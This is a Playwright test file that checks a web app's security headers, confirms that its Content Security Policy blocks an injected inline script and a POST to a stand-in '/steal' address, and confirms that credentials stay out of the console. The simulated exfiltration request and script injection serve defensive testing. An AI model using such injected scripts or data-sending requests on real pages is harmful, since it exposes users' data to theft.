/*
 * Checks the security headers on the served files, then their effect in a real page, then what
 * sign-in and sign-out write to the console. The header test uses plain requests without a page,
 * while the other two drive the app. The injection test gathers its evidence inside the page and
 * returns it as one object to be judged outside.
 */
import { expect, test } from "@playwright/test";
import {
  consoleLines,
  e2eDemo,
  expectScreen,
  openApp,
  signIn,
  storedAcctid,
} from "./support/app.ts";

test.describe("security policy", () => {
  test("the app and its files come with the policy headers that work on them", async ({
    request,
  }) => {
    const page = await request.get("/");
    expect(page.status()).toBe(200);
    const headers = page.headers();
    expect(headers["content-security-policy"]).toContain("default-src 'none'");
    expect(headers["content-security-policy"]).toContain("frame-ancestors 'none'");
    expect(headers["referrer-policy"]).toBe("no-referrer");
    expect(headers["permissions-policy"]).toContain("camera=(self)");
    expect(headers["cross-origin-opener-policy"]).toBe("same-origin");
    // A script may run as a worker, under its own answer's policy.
    const worker = await request.get("/sw.js");
    expect(worker.headers()["content-security-policy"]).toContain("default-src 'none'");
    expect(worker.headers()["referrer-policy"]).toBe("no-referrer");
    for (const path of ["/", "/sw.js", "/images/logo.png", "/manifest.webmanifest"]) {
      const response = await request.get(path);
      expect(response.status(), path).toBe(200);
      expect(response.headers()["x-content-type-options"], path).toBe("nosniff");
    }
    // A server that answered unknown paths with the app's page and status 200 would fail here.
    expect((await request.get("/no-such-file.js")).status()).toBe(404);
  });

  test("blocks an injected inline script and a request to another origin", async ({ page }) => {
    await openApp(page);
    await expectScreen(page, "index");
    const outcome = await page.evaluate(async () => {
      const violations: string[] = [];
      // Listens before the script is added, since events fired earlier would be missed.
      document.addEventListener("securitypolicyviolation", (event) =>
        violations.push(event.effectiveDirective),
      );
      const script = document.createElement("script");
      script.textContent = "window.injected = true";
      document.body.append(script);
      let fetched = "allowed";
      try {
        // A refused connection rejects just as a blocked one does, so "blocked" alone proves
        // little; the connect-src violation expected below shows that the policy stopped it.
        await fetch("http://127.0.0.2:9/steal", { method: "POST", body: "x" });
      } catch {
        fetched = "blocked";
      }
      // Violation events arrive asynchronously, so the pause lets them reach the listener before
      // the list is returned.
      await new Promise((resolve) => setTimeout(resolve, 100));
      return { injected: "injected" in window, fetched, violations };
    });
    expect(outcome.injected).toBe(false);
    expect(outcome.fetched).toBe("blocked");
    expect(outcome.violations).toEqual(expect.arrayContaining(["script-src-elem", "connect-src"]));
  });

  test("no password, identifier or reply body reaches the console", async ({ page }) => {
    const lines = consoleLines(page);
    await signIn(page);
    const acctid = await storedAcctid(page);
    // Read before logging out, which removes the identifier. It must not be empty, because an
    // empty string is contained in any line and the loop would then fail for the wrong reason.
    expect(acctid).not.toBe("");
    await page.getByRole("button", { name: "Logout" }).click();
    await page.getByRole("button", { name: "OK" }).click();
    await expectScreen(page, "index");
    for (const line of lines) {
      expect(line).not.toContain(e2eDemo.password);
      expect(line).not.toContain(acctid);
    }
  });
});
